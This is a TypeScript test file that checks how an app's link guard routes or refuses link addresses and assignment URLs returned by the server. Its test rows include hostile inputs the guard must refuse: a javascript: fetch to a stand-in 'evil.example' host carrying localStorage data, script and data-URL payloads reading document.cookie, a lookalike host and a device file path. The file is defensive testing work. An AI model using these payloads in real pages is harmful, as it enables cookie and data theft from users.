// @vitest-environment jsdom
import { afterEach, describe, expect, it, vi } from 'vitest';
import { openAssignmentOnTheWeb } from '../connected/openOnTheWeb';
import { Lifetime } from '../services/Lifetime';
import { settings } from '../settings';
import { createFakeDeviceApi } from '../testing/fakeDeviceApi';
import { createTestStore } from '../testing/testStore';
import { linkDestination, startExternalLinkGuard } from './externalLinks';

const app = 'https://localhost';
/**
 * Plain http with a port, so the rows can tell the server's own origin, which may open outside,
 * from other http addresses, which may not.
 */
const server = 'http://127.0.0.1:4173';

afterEach(() => vi.restoreAllMocks());

describe('links and addresses that leave the app', () => {
  it.each([
    ['a route of the app', '/courses/12/ch/ch-1', 'in the app'],
    ['a fragment', '#fn-1', 'in the app'],
    ['an https page elsewhere', 'https://www.example.org/article', 'system browser'],
    ['the server\u2019s own http origin', 'http://127.0.0.1:4173/courses/12', 'system browser'],
    ['plain http elsewhere', 'http://example.org/', 'refused'],
    ['a host that only starts like the server', 'http://127.0.0.1:4173.evil.example/', 'refused'],
    ['a script address', 'javascript:alert(document.cookie)', 'refused'],
    ['a script address in capitals and blanks', ' JavaScript:alert(1)', 'refused'],
    ['a data address', 'data:text/html,<script>alert(1)</script>', 'refused'],
    ['a file of the device', 'file:///data/data/app/files/state/persist_root.json', 'refused'],
    ['an intent of another app', 'intent://scan/#Intent;scheme=zxing;end', 'refused'],
    ['the app\u2019s own address scheme', 'app://theme_toggle_1', 'refused'],
    ['a mail link', 'mailto:support@example.com', 'its own handler'],
    ['a telephone link', 'tel:+18005550100', 'its own handler'],
    ['a file the app made, offered for saving', 'blob:https://localhost/0b6d3f0e-7c1a-4b5e-9a57-2f1e0c8d9a10', 'its own handler', true],
    ['a file the app made, without the offer to save it', 'blob:https://localhost/0b6d3f0e-7c1a-4b5e-9a57-2f1e0c8d9a10', 'refused'],
    ['a file made elsewhere, offered for saving', 'blob:https://www.example.org/0b6d3f0e-7c1a-4b5e-9a57-2f1e0c8d9a10', 'refused', true],
    ['an https page elsewhere, offered for saving', 'https://www.example.org/essay.docx', 'system browser', true],
  ])('%s leads %s', (_case, href, destination, isDownload = false) => {
    expect(linkDestination(href, app, server, isDownload)).toBe(destination);
  });

  it('opens a link that leaves the app in the system browser, refuses one that may not, and lets the app handle its own', async () => {
    settings.serverOrigin = server;
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const test = createTestStore();
    const lifetime = new Lifetime();
    // The guard listens on the document in the bubble phase, so it also covers the links inserted
    // below, and listeners on the links themselves run before it.
    startExternalLinkGuard(document, test.services.platform, server, lifetime);
    document.body.innerHTML = `
      <a id="out" href="https://www.example.org/article" target="_blank">article</a>
      <a id="bad" href="http://example.org/">plain</a>
      <a id="handled" href="https://www.example.org/other">handled by the app</a>
      <svg><a id="svg" href="https://www.example.org/map"><text>map</text></a></svg>`;
    // This listener cancels the click first; the guard then finds defaultPrevented set and returns
    // without opening anything.
    document.getElementById('handled')!.addEventListener('click', (event) => event.preventDefault());
    // The event must bubble to reach the document and be cancelable for preventDefault to count.
    // Dispatching runs the listeners synchronously, so the result can be read straight away.
    const clicked = (id: string) => {
      const event = new MouseEvent('click', { bubbles: true, cancelable: true });
      document.getElementById(id)!.dispatchEvent(event);
      return event.defaultPrevented;
    };
    // All four are cancelled, but 'handled' by its own listener and the others by the guard.
    expect([clicked('out'), clicked('bad'), clicked('handled'), clicked('svg')]).toEqual([true, true, true, true]);
    // Only two addresses arrive, in click order: 'bad' was refused and 'handled' was left alone.
    // The SVG link's address is read from its attribute, as it is no HTML anchor.
    await vi.waitFor(() => expect(test.fake.callsNamed('browser.open').map((call) => call.args[0])).toEqual(['https://www.example.org/article', 'https://www.example.org/map']));
    lifetime.stop();
    // With the lifetime stopped the guard no longer hears clicks, so the link that was cancelled
    // before now keeps its default action.
    expect(clicked('out')).toBe(false);
    test.stop();
  });

  it.each([
    ['a script address', 'javascript:fetch("https://evil.example/?"+localStorage.length)', false],
    ['plain http elsewhere', 'http://evil.example/steal', false],
    ['an https page', 'https://lms.example.edu/assignments/9', true],
  ])('opens an assignment address from the server only when it may leave the app: %s', async (_case, url, opened) => {
    vi.spyOn(console, 'error').mockImplementation(() => undefined);
    // The fake API returns the row's address as the server's answer.
    const test = createTestStore({ api: createFakeDeviceApi({ getViewAssignmentUrl: async () => url }).api });
    const outcome = await test.dispatch(openAssignmentOnTheWeb({ courseId: '12', assignmentFamilyId: 'pg-1' }));
    // The outcome is read from the type of the action that dispatch resolves with, so a refusal
    // needs no catch here.
    expect(outcome.type.endsWith('/fulfilled')).toBe(opened);
    expect(test.fake.callsNamed('browser.open').map((call) => call.args[0])).toEqual(opened ? [url] : []);
    test.stop();
  });
});
